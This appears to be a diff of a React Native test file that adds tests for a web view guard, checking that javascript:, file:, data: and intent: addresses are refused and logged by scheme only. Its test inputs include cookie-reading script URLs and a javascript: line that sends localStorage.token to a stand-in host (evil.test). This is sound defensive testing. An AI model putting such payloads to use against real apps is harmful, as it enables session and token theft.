@@ -1,7 +1,10 @@
 import { render, screen } from '@testing-library/react-native';
 
 import { allowsNavigation } from '../../core/web_navigation';
-import { frameableAddress, guardNavigations } from '../web_frame_guard';
+import { MemoryLog } from '../log';
+import type { Services } from '../services';
+import { ServicesProvider } from '../services_context';
+import { frameableAddress, guardNavigations, isWebAddress } from '../web_frame_guard';
 import { NativeWebView } from '../web_view.native';
 
 const URL_A = 'https://company.test/admin/app_web_page.php';
@@ -52,6 +55,66 @@ describe('the phones’ web view', () => {
     ]);
   });
 
+  test('nothing but web pages: others are refused, none handed to the system, each logged', () => {
+    const asked: string[] = [];
+    const { props, ask, pageStarts } = renderView((url) => {
+      asked.push(url);
+      return true;
+    });
+    pageStarts();
+    expect(props().originWhitelist).toEqual(['*']);
+    for (const url of [
+      'javascript:alert(document.cookie)',
+      'file:///data/data/app/files/store.json',
+      'data:text/html,<script>1</script>',
+      'intent://scan/#Intent;scheme=zxing;end',
+      'tel:0790000001',
+    ]) {
+      expect(ask(url)).toBe(false);
+    }
+    expect(asked).toEqual([]);
+    expect(ask('https://company.test/pages/contact.php')).toBe(true);
+    const subframe = props().onShouldStartLoadWithRequest({
+      url: 'about:blank',
+      isTopFrame: false,
+      navigationType: 'other',
+    });
+    expect(subframe).toBe(true);
+  });
+
+  test.each([
+    ['javascript:alert(1)', 'javascript'],
+    ['file:///sdcard/x.html', 'file'],
+    ['data:text/html,x', 'data'],
+    ['intent://x#Intent;end', 'intent'],
+  ])('made with %s it shows a blank page and logs the scheme only', (url, scheme) => {
+    const log = new MemoryLog();
+    render(
+      <ServicesProvider services={{ log } as unknown as Services}>
+        <NativeWebView url={url} onNavigationRequest={() => true} testID="wv" />
+      </ServicesProvider>,
+    );
+    expect(screen.getByTestId('wv').props.source).toEqual({ uri: 'about:blank' });
+    expect(log.lines).toEqual([`Web view refused an address with the scheme "${scheme}:"`]);
+  });
+
+  test('a refused navigation is logged without the rest of its address', () => {
+    const log = new MemoryLog();
+    render(
+      <ServicesProvider services={{ log } as unknown as Services}>
+        <NativeWebView url={URL_A} onNavigationRequest={() => true} testID="wv" />
+      </ServicesProvider>,
+    );
+    const props = screen.getByTestId('wv').props;
+    props.onLoadStart({ nativeEvent: { url: URL_A } });
+    props.onShouldStartLoadWithRequest({
+      url: 'javascript:fetch("https://evil.test/?t="+localStorage.token)',
+      isTopFrame: true,
+      navigationType: 'click',
+    });
+    expect(log.lines).toEqual(['Web view refused an address with the scheme "javascript:"']);
+  });
+
   test('a hidden view is not drawn', () => {
     const { props } = renderView(() => true, true);
     expect(props().style).toMatchObject({ opacity: 0, width: 1, height: 1 });
@@ -67,8 +130,20 @@ describe('the web’s frame', () => {
     ['data:text/html,<b>x</b>', 'about:blank'],
     ['not an address', 'about:blank'],
     ['', 'about:blank'],
+    ['https://', 'about:blank'],
   ])('frames %j as %j', (url, framed) => {
     expect(frameableAddress(url)).toBe(framed);
+    expect(isWebAddress(url)).toBe(framed !== 'about:blank');
+  });
+
+  test.each([
+    ['https://app.test/index.html', 'about:blank'],
+    ['HTTPS://APP.TEST/', 'about:blank'],
+    ['https://app.test:8443/x', 'https://app.test:8443/x'],
+    ['http://app.test/x', 'http://app.test/x'],
+    ['https://company.test/x', 'https://company.test/x'],
+  ])('from the app at https://app.test, %s is framed as %s', (url, framed) => {
+    expect(frameableAddress(url, 'https://app.test')).toBe(framed);
   });
 
   test('in a document it can reach, refuses the links and forms the rule refuses', () => {
